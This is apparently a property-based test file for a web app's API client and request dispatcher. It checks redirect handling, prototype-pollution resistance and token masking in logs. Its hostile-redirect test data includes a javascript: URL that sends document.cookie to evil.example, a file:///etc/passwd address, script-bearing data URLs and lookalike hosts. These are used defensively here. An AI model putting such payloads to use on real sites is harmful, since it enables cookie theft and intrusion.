// Whatever the backend or a request function throws at them, callApi and the dispatcher resolve values.
import fc from 'fast-check';
import { legacy_createStore as createStore } from 'redux';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { buildSettings } from '@/platform/buildSettings';
import { createMemoryHttpClient, networkFailure, type HttpClient } from '@/platform/httpClient';
import type { MemoryAnswer } from '@/platform/httpClient.memory';
import * as messageTable from '@/services/messages';
import {
  FORCE_LOGOUT,
  NET_INFO,
  USER_INFO,
  type RequestTriple,
  type StoreMessage,
} from '@/services/messages';
import { rootReducer, sliceInitialStates } from '@/data/store/reducers/rootReducer';
import { callApi, setHttpClientForTests } from '../apiClient';
import { dispatchFetch, resetDispatcherForTests, setDispatch, type RequestOutcome } from '../dispatcher';

const logLines: string[] = [];

vi.mock('@/platform/log', async (importOriginal) => ({
  ...(await importOriginal<typeof import('@/platform/log')>()),
  log: (_level: string, message: string) => void logLines.push(message),
}));
vi.mock('@/services/events', async (importOriginal) => ({
  ...(await importOriginal<typeof import('@/services/events')>()),
  raiseOnForceLogout: () => {},
}));

afterEach(() => {
  setHttpClientForTests();
  resetDispatcherForTests();
  logLines.length = 0;
});

const body = fc.oneof(
  fc.jsonValue(),
  fc.string(),
  fc.constantFrom('', 'null', '{"a":', '<html>oops</html>', '{"__proto__":{"polluted":1},"message":5}'),
);
const contentType = fc.constantFrom('application/json', 'text/plain', 'text/html', '');

function isApiResult(value: unknown): boolean {
  if (typeof value !== 'object' || value === null) return false;
  const result = value as { response?: unknown; error?: unknown; statusCode?: unknown };
  const hasOne = (result.response !== undefined) !== (result.error !== undefined);
  return hasOne && (result.statusCode === undefined || typeof result.statusCode === 'number');
}

describe('callApi under arbitrary answers', () => {
  it('always resolves an ApiResult', async () => {
    await fc.assert(
      fc.asyncProperty(
        fc.integer({ min: 100, max: 599 }),
        body,
        contentType,
        async (status, payload, type) => {
          const text = typeof payload === 'string' ? payload : JSON.stringify(payload);
          setHttpClientForTests(
            createMemoryHttpClient(() => ({
              status,
              body: text,
              headers: type ? { 'content-type': type } : undefined,
            })),
          );
          const result = await callApi('/v1/anything', 'POST', { x: 1 });
          expect(isApiResult(result)).toBe(true);
          const isSuccess = result.response !== undefined;
          if (isSuccess) expect(status >= 200 && status <= 299).toBe(true);
          expect(({} as Record<string, unknown>).polluted).toBeUndefined();
        },
      ),
      { numRuns: 300 },
    );
  });

  it('resolves even when the client itself throws anything', async () => {
    await fc.assert(
      fc.asyncProperty(fc.anything(), async (thrown) => {
        setHttpClientForTests({ request: () => Promise.reject(thrown) });
        expect(isApiResult(await callApi('/v1/x'))).toBe(true);
      }),
      { numRuns: 100 },
    );
  });
});

describe('dispatchFetch under arbitrary request results', () => {
  it('never rejects and always ends in SUCCESS or FAILURE', async () => {
    const outcome = fc.oneof(
      fc.anything().map((value) => ({ kind: 'resolve' as const, value })),
      fc.anything().map((value) => ({ kind: 'throw' as const, value })),
      fc
        .record({
          response: fc.option(fc.jsonValue(), { nil: undefined }),
          error: fc.option(fc.anything(), { nil: undefined }),
          statusCode: fc.option(fc.oneof(fc.integer({ min: 100, max: 599 }), fc.string()), {
            nil: undefined,
          }),
        })
        .map((value) => ({ kind: 'resolve' as const, value })),
    );
    await fc.assert(
      fc.asyncProperty(outcome, fc.dictionary(fc.string(), fc.jsonValue()), async (o, params) => {
        const messages: { type: string }[] = [];
        setDispatch((m) => messages.push(m));
        const callback = vi.fn();
        const result = await dispatchFetch(
          USER_INFO,
          params,
          async () => {
            if (o.kind === 'throw') throw o.value;
            // whatever a request function may hand back, as it stands
            return o.value as RequestOutcome;
          },
          callback,
        );
        const last = messages.filter((m) => m.type !== 'NET_INFO' && m.type !== 'FORCE_LOGOUT').at(-1)?.type;
        expect([USER_INFO.SUCCESS, USER_INFO.FAILURE]).toContain(last);
        expect(callback).toHaveBeenCalledTimes(1);
        if (last === USER_INFO.FAILURE) expect(result).toBeNull();
      }),
      { numRuns: 300 },
    );
  });
});

const maker = (host: string) => `https://${host}.${buildSettings.webDomain}`;
const isMakerAddress = (address: string) => {
  try {
    const host = new URL(address).hostname.toLowerCase();
    return host === buildSettings.webDomain || host.endsWith(`.${buildSettings.webDomain}`);
  } catch {
    return false;
  }
};

const hostileLocation = fc.oneof(
  fc.constantFrom(
    'javascript:alert(1)',
    'JavaScript:fetch("//evil.example?c="+document.cookie)',
    'data:text/html,<script>alert(1)</script>',
    'file:///etc/passwd',
    'vbscript:msgbox(1)',
    '//evil.example/v1/x',
    '/v1/relative',
    '',
    'http://[::1',
    'http://127.0.0.1:9/v1/x',
    `https://${buildSettings.webDomain}.evil.example/v1/x`,
    `https://evil.example/${maker('api2')}/v1/x`,
    `https://user:pw@evil.example/?next=${maker('api2')}`,
  ),
  fc.webUrl(),
  fc.string({ maxLength: 40 }),
  fc.integer({ min: 10_000, max: 200_000 }).map((n) => `https://evil.example/${'a'.repeat(n)}`),
  fc.integer({ min: 10_000, max: 200_000 }).map((n) => `${maker('api2')}/${'a'.repeat(n)}`),
  fc.constant(`${maker('api2')}/v1/x`),
);

/** A client whose every answer has a body that cannot be read. */
function unreadableBodies(status: number, thrown: unknown): HttpClient {
  return {
    request: async () => ({
      status,
      headers: { get: (name: string) => (name.toLowerCase() === 'content-type' ? 'application/json' : null) },
      text: () => Promise.reject(thrown),
    }),
  };
}

describe('callApi under redirects and unreadable bodies', () => {
  it('follows only a 300 between maker hosts, once, and resolves whatever the location says', async () => {
    await fc.assert(
      fc.asyncProperty(
        fc.integer({ min: 300, max: 399 }),
        hostileLocation,
        fc.constantFrom(`${maker('api')}/mobile`, 'http://127.0.0.1:3000/mobile'),
        fc.integer({ min: 200, max: 399 }),
        async (status, location, root, secondStatus) => {
          const client = createMemoryHttpClient((address) =>
            address.startsWith(root)
              ? { status, headers: { location }, body: { message: 'moved' } }
              : { status: secondStatus, headers: { location }, body: { ok: true } },
          );
          setHttpClientForTests(client);
          const result = await callApi('/v1/x', 'POST', { a: 1 }, { authorization: 'tok' }, { root });
          expect(isApiResult(result)).toBe(true);
          expect(client.requests.length).toBeLessThanOrEqual(2);
          expect(client.requests[0]?.address).toBe(`${root}/v1/x`);
          const followed = client.requests[1];
          if (followed) {
            // the token travels only from one maker host to another, with nothing else changed
            expect(status).toBe(300);
            expect(isMakerAddress(root) && isMakerAddress(followed.address)).toBe(true);
            expect(followed.address).toBe(new URL(location).href);
            expect(followed.settings).toEqual(client.requests[0]?.settings);
          }
          // a 3xx is never a success in itself; only a followed 2xx is
          if (result.response !== undefined) expect(!!followed && secondStatus <= 299).toBe(true);
        },
      ),
      { numRuns: 300 },
    );
  });

  it('resolves a failure when reading the body rejects with anything', async () => {
    const thrown = fc.oneof(
      fc.constant(networkFailure(new TypeError('Failed to fetch'))),
      fc.constant(new DOMException('The operation was aborted.', 'AbortError')),
      fc.string().map((m) => new Error(m)),
      fc.anything(),
    );
    await fc.assert(
      fc.asyncProperty(fc.integer({ min: 100, max: 599 }), thrown, async (status, reason) => {
        setHttpClientForTests(unreadableBodies(status, reason));
        const result = await callApi('/v1/x', 'GET');
        expect(isApiResult(result)).toBe(true);
        expect(result.error).toBeInstanceOf(Error);
        if (reason instanceof Error && reason.message === 'Network request failed')
          expect(result.statusCode).toBe(503);
      }),
      { numRuns: 200 },
    );
  });
});

describe('the log lines of unreadable answers', () => {
  const MARK = '§';
  const secret = fc.stringMatching(/^[A-Za-z0-9]{1,30}$/).map((s) => `${MARK}${s}`);
  const leak = fc.oneof(
    secret.map((s) => `{"user":{"token":"${s}"}`),
    secret.map((s) => `token=${s}&x=1`),
    secret.map((s) => `{"Authorization": "Bearer ${s}", oops`),
    secret.map((s) => `password: ${s}\n`),
  );
  const filler = fc.string({ maxLength: 40 }).filter((t) => !t.includes(MARK) && !/["'{[]/.test(t));

  it('log a short, masked piece of a text body, whatever the parser quotes of it', async () => {
    await fc.assert(
      fc.asyncProperty(
        filler,
        fc.constantFrom(' ', '\n', '&', ', '),
        leak,
        fc.constantFrom('text/plain', 'application/json', ''),
        fc.integer({ min: 0, max: 50_000 }),
        async (before, separator, credential, type, padding) => {
          logLines.length = 0;
          const body = `${before}${separator}${credential}${'x'.repeat(padding)}`;
          setHttpClientForTests(
            createMemoryHttpClient(() => ({
              status: 500,
              body,
              headers: type ? { 'content-type': type } : undefined,
            })),
          );
          await callApi('/v1/x', 'GET');
          expect(logLines.length).toBeGreaterThan(0);
          for (const line of logLines) {
            expect(line).not.toContain(MARK);
            expect(line.length).toBeLessThan(1000);
          }
        },
      ),
      { numRuns: 300 },
    );
  });

  // The parser quotes the body from a few characters before the fault, which may be inside the key.
  it.each(['application/json', 'text/plain'])(
    'leave out what the parser quotes of a %s body',
    async (type) => {
      const body = `{"a": [1, 2, 3, 4, 5, 6, 7, 8], "token":    ${MARK}SECRETVALUE}`;
      setHttpClientForTests(
        createMemoryHttpClient(() => ({ status: 200, body, headers: { 'content-type': type } })),
      );
      await callApi('/v1/x', 'GET');
      expect(logLines.some((l) => l.includes('Unexpected token'))).toBe(true);
      for (const line of logLines) expect(line).not.toContain('SECRETV');
    },
  );

  it('mask and cap the message of an error raised while reading the body', async () => {
    setHttpClientForTests(
      unreadableBodies(200, new Error(`stream broke at token=${MARK}abc ${'y'.repeat(10_000)}`)),
    );
    await callApi('/v1/x', 'GET');
    const line = logLines.find((l) => l.startsWith('[callAPI] catch:'));
    expect(line).toContain('token=********');
    expect(line).not.toContain(MARK);
    expect(line!.length).toBeLessThan(1000);
  });
});

const TRIPLES = Object.values(messageTable as Record<string, unknown>).filter(
  (v): v is RequestTriple =>
    typeof v === 'object' &&
    v !== null &&
    ['REQUEST', 'SUCCESS', 'FAILURE'].every((k) => typeof (v as Record<string, unknown>)[k] === 'string'),
);

describe('dispatchFetch into the real reducers', () => {
  // Whatever the backend answers, the real slices see REQUEST then SUCCESS or FAILURE, stay records,
  // and the caller hears exactly once; a callback that throws on success hears a second time, with failure.
  it('ends every request once, over every request kind and answer', async () => {
    const answer = fc.oneof(
      fc
        .record({
          status: fc.integer({ min: 100, max: 599 }),
          body: fc.oneof(fc.jsonValue({ maxDepth: 4 }), fc.string()),
          type: contentType,
        })
        .map((a) => ({ kind: 'answer' as const, ...a })),
      fc
        .record({ status: fc.integer({ min: 300, max: 399 }), location: hostileLocation })
        .map((a) => ({ kind: 'redirect' as const, ...a })),
      fc
        .record({ status: fc.integer({ min: 100, max: 599 }), thrown: fc.anything() })
        .map((a) => ({ kind: 'unreadable' as const, ...a })),
    );
    const params = fc.record(
      {
        token: fc.constantFrom('tok', ''),
        id: fc.oneof(fc.nat(), fc.string()),
        league: fc.constantFrom('nfl', 'nba', '__proto__'),
      },
      { requiredKeys: [] },
    );
    await fc.assert(
      fc.asyncProperty(
        fc.constantFrom(...TRIPLES),
        answer,
        params,
        fc.boolean(),
        async (triple, a, p, callbackThrows) => {
          if (a.kind === 'unreadable') setHttpClientForTests(unreadableBodies(a.status, a.thrown));
          else
            setHttpClientForTests(
              createMemoryHttpClient((): MemoryAnswer =>
                a.kind === 'redirect'
                  ? { status: a.status, headers: { location: a.location }, body: {} }
                  : {
                      status: a.status,
                      body: typeof a.body === 'string' ? a.body : JSON.stringify(a.body),
                      headers: a.type ? { 'content-type': a.type } : undefined,
                    },
              ),
            );
          const store = createStore(rootReducer);
          const seen: string[] = [];
          setDispatch((message: StoreMessage) => {
            seen.push(message.type);
            store.dispatch(message);
          });
          const calls: boolean[] = [];
          const callback = (success: boolean) => {
            calls.push(success);
            if (callbackThrows) throw new Error('caller broke');
          };
          const result = await dispatchFetch(
            triple,
            p,
            (record) => callApi(`/v1/x/${String(record.id)}`, 'GET', null, null),
            callback,
          );

          const own = seen.filter((type) => type !== NET_INFO && type !== FORCE_LOGOUT);
          expect(own[0]).toBe(triple.REQUEST);
          if (callbackThrows && calls[0] === true) {
            expect(calls).toEqual([true, false]);
            expect(own.slice(1)).toEqual([triple.SUCCESS, triple.FAILURE]);
          } else {
            expect(calls).toHaveLength(1);
            expect(own.at(-1)).toBe(calls[0] ? triple.SUCCESS : triple.FAILURE);
            expect(result === null).toBe(!calls[0]);
          }
          const state = store.getState() as Record<string, unknown>;
          for (const key of Object.keys(sliceInitialStates)) {
            expect(typeof state[key] === 'object' && state[key] !== null, key).toBe(true);
          }
        },
      ),
      { numRuns: 300 },
    );
  }, 60_000);
});
